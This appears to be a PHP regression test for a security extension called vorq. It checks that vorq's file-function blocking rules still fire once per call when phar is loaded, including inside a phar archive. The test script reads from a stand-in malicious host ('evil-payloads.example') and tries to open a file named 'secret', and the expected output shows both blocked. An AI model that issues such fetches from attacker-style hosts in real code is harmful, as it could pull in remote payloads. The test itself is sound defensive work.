--TEST--
vorq: phar started after vorq (its conf.d order) wraps the file functions: their rules still fire, once per call, also for the files phar answers itself inside a phar
--FILE--
<?php
require __DIR__ . '/vorq_test.inc';
/* The example package: rule 80302 blocks reading a black-listed host. */
$example = vt_scratch();
exec('cp -r ' . escapeshellarg(__DIR__ . '/../../../examples') . '/. ' . escapeshellarg($example));
vt_make_storage($example, 'mkbin');
/* A file named "secret" is blocked; with log_all every judged call writes a line. */
$own = vt_package(vt_yaml(vt_rule(80131, 'c:f', ['check_buf' => "'r:secret'"])));
$dir = vt_scratch();

$url = vt_script("$dir/url.php", "var_dump(file_get_contents('http://evil-payloads.example/x'));\n" .
                                 "var_dump(fopen('http://evil-payloads.example/x', 'r'));");
/* Inside a phar, phar answers relative names itself, never calling the
 * handler it saved. */
$inner = "<?php\nvar_dump(file_get_contents('secret.txt'));\nvar_dump(fopen('secret.txt', 'r'));\n" .
         "var_dump(file_get_contents('plain.txt'));\n";
exec(escapeshellarg(vt_env('TEST_PHP_EXECUTABLE')) . ' -n -d extension=phar -d phar.readonly=0 -r ' . escapeshellarg(
    '$p = new Phar($argv[1]); $p["index.php"] = $argv[2]; $p["secret.txt"] = "inside"; $p["plain.txt"] = "plain";' .
    ' $p->setStub($p->createDefaultStub("index.php"));') . ' ' . escapeshellarg("$dir/app.phar") . ' ' .
    escapeshellarg($inner) . ' 2>&1', $out, $rc);
if ($rc !== 0) echo "making the phar failed: ", implode("\n", $out), "\n";

/* No URL is ever opened, blocked or not. */
foreach (['example package, url.php' => [$example, $url, ['allow_url_fopen' => '0']],
          'own package, app.phar' => [$own, "$dir/app.phar", ['vorq.log_all' => '1']]] as $name => [$pkg, $script, $ini]) {
    $base = vt_base();
    vt_install($pkg, $base);
    $r = vt_run($base, $script, $ini + ['extension' => 'phar']);
    $v = str_replace('rule 0 logged in (request start), ', '', vt_verdicts($r['log']));
    echo "== $name: $v\n", str_replace($dir, 'DIR', $r['out']), "\n";
}
?>
--EXPECT--
== example package, url.php: rule 80302 blocked in file_get_contents, rule 80302 blocked in fopen

Warning: file_get_contents(): blocked by rule 80302 (URL of a black-listed host read through a file function) in DIR/url.php on line 2
bool(false)

Warning: fopen(): blocked by rule 80302 (URL of a black-listed host read through a file function) in DIR/url.php on line 3
bool(false)
== own package, app.phar: rule 0 logged in include, rule 80131 blocked in file_get_contents, rule 80131 blocked in fopen, rule 0 logged in file_get_contents

Warning: file_get_contents(): blocked by rule 80131 (rule 80131) in phar://DIR/app.phar/index.php on line 2
bool(false)

Warning: fopen(): blocked by rule 80131 (rule 80131) in phar://DIR/app.phar/index.php on line 3
bool(false)
string(5) "plain"
